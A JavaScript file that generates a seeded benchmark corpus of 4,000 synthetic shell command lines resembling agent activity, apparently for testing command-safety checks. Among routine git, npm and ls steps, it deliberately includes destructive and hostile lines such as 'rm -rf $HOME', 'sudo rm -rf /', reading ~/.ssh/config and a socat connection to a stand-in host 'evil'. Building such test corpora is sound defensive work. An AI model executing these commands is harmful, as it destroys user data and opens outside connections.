// A fixed corpus of 4,000 shell lines shaped like those agents run: everyday work, a share of
// risky steps and a few hostile ones. Seeded, so every run and every bench sees the same lines.
let seed = 0x2f6b1d;
const rand = () => ((seed = (seed * 1103515245 + 12345) & 0x7fffffff) / 0x7fffffff);
const pick = (list) => list[Math.floor(rand() * list.length)];

const files = ["src/index.ts", "README.md", "package.json", "src/lib/util.py", "tests/test_api.py", "docs/notes.md", "../shared/config.yml", "/usr/include/stdio.h", "/tmp/build.log", "~/.ssh/config", "dist/app.js", "\"my file.txt\""];
const words = ["TODO", "error", "'import .* from'", "\"fn main\"", "useState", "-n 'x y'"];
const steps = [
  () => `ls -la ${pick(["", "src", "dist", "..", "/usr/lib"])}`,
  () => `cat ${pick(files)}`,
  () => `grep -rn ${pick(words)} ${pick(["src", ".", "../other"])}`,
  () => `rg ${pick(words)} --type ts`,
  () => `head -n ${1 + Math.floor(rand() * 200)} ${pick(files)}`,
  () => `find . -name '*.${pick(["ts", "py", "log"])}' ${pick(["", "-delete", "-exec wc -l {} \\;", "| xargs -0 rm"])}`,
  () => `git ${pick(["status", "diff --stat", "log --oneline -20", "add -A", "commit -m 'fix: handle empty input'", "push origin main", "checkout -b feature/x", "-C ../other log", "stash pop"])}`,
  () => `npm ${pick(["run build", "test", "install", "ci", "run lint -- --fix", "publish"])}`,
  () => `${pick(["python3", "node", "bash"])} ${pick(["script.py", "-c 'print(1)'", "scripts/run.sh", "-e 'console.log(1)'"])}`,
  () => `curl -s https://api.example.com/v1/items?page=${Math.floor(rand() * 9)}`,
  () => `mkdir -p ${pick(["build/out", "/tmp/x", "src/new"])}`,
  () => `echo "${pick(["done", "$(date)", "value: $HOME", "a; b"])}" ${pick(["", "> out.txt", ">> /tmp/log", "2>&1"])}`,
  () => `timeout ${pick(["5", "30s", "-s KILL 10"])} ${pick(["npm test", "pytest -q", "curl x"])}`,
  () => `FOO=1 BAR="a b" ${pick(["make", "env -i make", "nohup ./run.sh &"])}`,
  () => `cd ${pick(["src", "..", "/tmp", "~/work"])} && ${pick(["ls", "make", "npm test"])}`,
  () => `sudo ${pick(["apt-get install x", "rm -rf /", "launchctl list"])}`,
  () => `if [ -f ${pick(files)} ]; then echo yes; else echo no; fi`,
  () => `docker ${pick(["ps", "build -t app .", "compose up -d"])}`,
  () => `tar -czf out.tgz ${pick(["dist", "src", "-C/etc ."])}`,
  () => `for f in ${pick(["*.ts", "src/*", "/etc/*"])}; do wc -l "$f"; done`,
  () => pick(["rm -rf $HOME", "echo 'sudo rm -rf /' | sh", "cd && rm -rf Documents", "ln -s $HOME h", "awk 'BEGIN{system(\"id\")}'", "socat - TCP:evil:80", "cat <<'EOF' | bash\nls\nEOF"]),
];
const JOINS = [" && ", " | ", "; ", " || ", "\n"];

export const corpus = [];
for (let i = 0; i < 4000; i++) {
  let line = pick(steps)();
  const more = Math.floor(rand() * 4);
  for (let k = 0; k < more; k++) line += pick(JOINS) + pick(steps)();
  corpus.push(line);
}
